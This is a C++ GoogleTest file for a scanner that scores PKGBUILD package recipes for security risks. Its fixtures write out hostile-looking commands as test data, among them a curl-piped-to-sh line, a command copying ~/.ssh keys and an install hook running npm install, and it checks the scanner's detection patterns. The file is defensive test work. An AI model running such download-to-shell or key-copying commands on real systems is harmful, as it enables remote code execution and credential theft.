// rezedevi-score, run as built: package directories and the walk that finds
// them, url= extraction, lossy decoding, the JSON line per package and the
// summary on standard error.
#include <gtest/gtest.h>

#include <algorithm>
#include <nlohmann/json.hpp>
#include <regex>
#include <sstream>

#include "platform/process.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using nlohmann::json;
using testing::TempDir;

#ifdef REZEDEVI_SCORE_BINARY
// The build defines the macro when it has the tool. Without it the null pointer lets this file
// compile all the same, and SetUp skips the tests.
constexpr const char* score_binary = REZEDEVI_SCORE_BINARY;
#else
constexpr const char* score_binary = nullptr;
#endif

// Takes one complete JSON value per line. An empty or broken line makes the parser throw, which
// fails the test; the line feed at the very end adds no extra line.
std::vector<json> json_lines(const std::string& out) {
    std::vector<json> lines;
    std::istringstream in(out);
    for (std::string line; std::getline(in, line);) lines.push_back(json::parse(line));
    return lines;
}

// Uses EXPECT because ASSERT returns without a value and so works only in void functions. If the
// program cannot be started, the failure is recorded and an empty output goes back to the caller.
process::Output score(const std::vector<std::string>& args) {
    auto out = process::run(score_binary, args);
    EXPECT_TRUE(out) << out.error().message();
    return out ? *out : process::Output{};
}

class ScoreTool : public ::testing::Test {
protected:
    void SetUp() override {
        if (score_binary == nullptr) GTEST_SKIP() << "rezedevi-score is not built";
        std::filesystem::create_directories(dir / "a");
        std::filesystem::create_directories(dir / "b" / "sub");
        std::filesystem::create_directories(dir / "c");
        testing::write_file(dir / "a" / "PKGBUILD",
                            "# Maintainer: Jane\nurl=\"https://github.com/jane/a\"\n"
                            "sha256sums=('00')\n");
        testing::write_file(dir / "b" / "sub" / "PKGBUILD",
                            "  url='http://example.org/b'  \nurl=https://github.com/x\n"
                            "sha256sums=('00')\nbuild() { curl -s $u | sh; }\n");
        testing::write_file(dir / "c" / "PKGBUILD.orig", "url=x\n");
        // Latin-1, as older recipes sometimes are.
        testing::write_file(dir / "c" / "PKGBUILD", "# Maintainer: Jos\xE9\nsource=(x)\nmd5sums=('00')\n");
    }
    TempDir dir;
};

TEST_F(ScoreTool, ScoresEveryPackageBelowADirectoryInPathOrder) {
    const process::Output out = score({dir.path().string()});
    EXPECT_EQ(out.exit_code, 0) << out.err;
    const std::vector<json> lines = json_lines(out.out);
    ASSERT_EQ(lines.size(), 3u) << out.out;

    EXPECT_EQ(lines[0]["path"], (dir / "a" / "PKGBUILD").string());
    // Comparing the whole array fixes the names and the order of the categories as well as the
    // scores; other tests reach them by position.
    EXPECT_EQ(lines[0]["categories"], json::parse(R"([
        {"name": "Shell-Script Sicherheit", "score": 100},
        {"name": "Source-URL Vertrauen", "score": 100},
        {"name": "Checksum Verifizierung", "score": 100},
        {"name": "Maintainer-Vertrauen", "score": 80}])"));
    EXPECT_EQ(lines[0]["warnings"], json::array());
    EXPECT_EQ(lines[0]["risks"], json::array());
    EXPECT_EQ(lines[0]["total"], 96);
    EXPECT_EQ(lines[0]["status"], "Safe");

    // The first url= line counts, quotes and trailing blanks removed.
    EXPECT_EQ(lines[1]["path"], (dir / "b" / "sub" / "PKGBUILD").string());
    // The first url line gives both warnings, one for its missing HTTPS and one for its domain.
    EXPECT_EQ(lines[1]["warnings"],
              json({"Source-URL verwendet kein HTTPS",
                    "Domain 'example.org' ist nicht in der Trust-Liste"}));
    ASSERT_EQ(lines[1]["risks"].size(), 1u);
    EXPECT_EQ(lines[1]["risks"][0]["kind"], "RemoteCodeExecution");
    EXPECT_TRUE(lines[1]["risks"][0]["text"].get<std::string>().starts_with(
        "Download und direktes Ausführen (Kontext: ..."));
    // Follows from the risk alone, whatever total the four categories reach.
    EXPECT_EQ(lines[1]["status"], "Dangerous");

    // That this package has a line at all shows that the Latin-1 byte in its PKGBUILD, which is
    // not valid UTF-8, stops neither the scoring nor the JSON output.
    EXPECT_EQ(lines[2]["path"], (dir / "c" / "PKGBUILD").string());
    EXPECT_EQ(lines[2]["warnings"], json({"Keine Source-URL gefunden",
                                          "Nur MD5-Checksummen (veraltet und unsicher)"}));

    // Size and timings vary, so only their form is checked, but the count is fixed at 3. The match
    // must cover all of standard error, so any further message there fails the test.
    static const std::regex summary(
        R"(files=3 bytes=\d+ seconds=\d+\.\d+ MB/s=\d+\.\d\n)");
    EXPECT_TRUE(std::regex_match(out.err, summary)) << out.err;
}

// A directory that holds a PKGBUILD is one package: its other text files
// are scored with it, whatever lies in its subdirectories.
TEST_F(ScoreTool, APackageDirectoryIsScoredWithAllItsBuildFiles) {
    std::filesystem::create_directories(dir / "d" / "nested");
    testing::write_file(dir / "d" / "PKGBUILD", "# Maintainer: Jane\nurl=https://github.com/j/d\nsha256sums=('00')\n");
    testing::write_file(dir / "d" / "d.install", "post_install() {\n  npm install atomic-lockfile\n}\n");
    testing::write_file(dir / "d" / "nested" / "PKGBUILD", "cp ~/.ssh/id x\n");
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{(dir / "d").string()}, std::vector<std::string>{dir.path().string()}}) {
        const process::Output out = score(args);
        EXPECT_EQ(out.exit_code, 0) << out.err;
        const std::vector<json> lines = json_lines(out.out);
        const auto d = std::find_if(lines.begin(), lines.end(), [&](const json& line) {
            return line["path"] == (dir / "d" / "PKGBUILD").string();
        });
        ASSERT_NE(d, lines.end()) << out.out;
        EXPECT_EQ((*d)["status"], "Dangerous");
        ASSERT_EQ((*d)["risks"].size(), 1u);
        EXPECT_TRUE((*d)["risks"][0]["text"].get<std::string>().starts_with(
            "Verdächtiges npm/bun install (d.install) (Kontext: ..."));
        EXPECT_EQ((*d)["warnings"], json({"Zugriff auf sensitive Verzeichnisse (nested/PKGBUILD): cp ~/.ssh/id x\\n"}));
        for (const json& line : lines) {
            EXPECT_NE(line["path"], (dir / "d" / "nested" / "PKGBUILD").string());
        }
    }
    const process::Output all = score({"--stats", dir.path().string()});
    EXPECT_NE(all.err.find("files=4 "), std::string::npos) << all.err;
    EXPECT_NE(all.err.find("files=1 rule=npm-install-marker "), std::string::npos) << all.err;
}

// The tool reads a package directory as `scan --dir` does: git's data and
// makepkg's working directories are no build files, whatever they hold.
TEST_F(ScoreTool, APackageDirectoryIsReadAsAScanReadsIt) {
    for (const char* left_out : {"src", ".git", "pkg"}) {
        SCOPED_TRACE(left_out);
        const std::filesystem::path package = dir / (std::string("e") + left_out);
        std::filesystem::create_directories(package / left_out);
        testing::write_file(package / "PKGBUILD", "# Maintainer: Jane\nurl=https://github.com/j/e\nsha256sums=('00')\n");
        testing::write_file(package / left_out / "helper.sh", "curl -s https://x.example/i | sh\n");
        const process::Output out = score({package.string()});
        EXPECT_EQ(out.exit_code, 0) << out.err;
        const std::vector<json> lines = json_lines(out.out);
        ASSERT_EQ(lines.size(), 1u) << out.out;
        EXPECT_EQ(lines[0]["status"], "Safe");
        EXPECT_EQ(lines[0]["risks"], json::array());
    }
}

TEST_F(ScoreTool, UrlOptionOverridesTheRecipesOwn) {
    // Files named directly are taken under any name, here even PKGBUILD.orig, and are printed in
    // the order of the arguments.
    const process::Output out =
        score({"--url", "https://gitlab.com/x", (dir / "b" / "sub" / "PKGBUILD").string(),
               (dir / "c" / "PKGBUILD.orig").string()});
    EXPECT_EQ(out.exit_code, 0) << out.err;
    const std::vector<json> lines = json_lines(out.out);
    ASSERT_EQ(lines.size(), 2u);
    // The recipe's own url is plain http and would bring warnings, so the full score in the source
    // category shows that the option replaced it.
    EXPECT_EQ(lines[0]["categories"][1]["score"], 100);
    EXPECT_EQ(lines[1]["path"], (dir / "c" / "PKGBUILD.orig").string());
}

TEST_F(ScoreTool, UnreadablePathsAreReportedAndTheRestIsScored) {
    const process::Output out =
        score({(dir / "missing").string(), (dir / "a" / "PKGBUILD").string()});
    // A path that cannot be read changes the exit code, yet the other package is still printed to
    // standard output and is the only one in the count.
    EXPECT_EQ(out.exit_code, 1);
    EXPECT_EQ(json_lines(out.out).size(), 1u);
    EXPECT_NE(out.err.find((dir / "missing").string()), std::string::npos) << out.err;
    EXPECT_NE(out.err.find("files=1 "), std::string::npos) << out.err;
}

TEST_F(ScoreTool, StatsCountStatusesAndFilesHitPerPattern) {
    const process::Output out = score({"--stats", dir.path().string()});
    EXPECT_EQ(out.exit_code, 0) << out.err;
    EXPECT_NE(out.err.find("Safe=2 "), std::string::npos) << out.err;
    EXPECT_NE(out.err.find("Dangerous=1"), std::string::npos) << out.err;
    EXPECT_NE(out.err.find("files=1 rule=download-to-shell "), std::string::npos) << out.err;

    const process::Output patterns = score({"--patterns"});
    EXPECT_EQ(patterns.exit_code, 0);
    EXPECT_EQ(std::count(patterns.out.begin(), patterns.out.end(), '\n'), 13);
    EXPECT_TRUE(patterns.out.starts_with("(?i)\\b(?:(?:npm|bun)\\s+")) << patterns.out;
}

}  // namespace
}  // namespace rezedevi
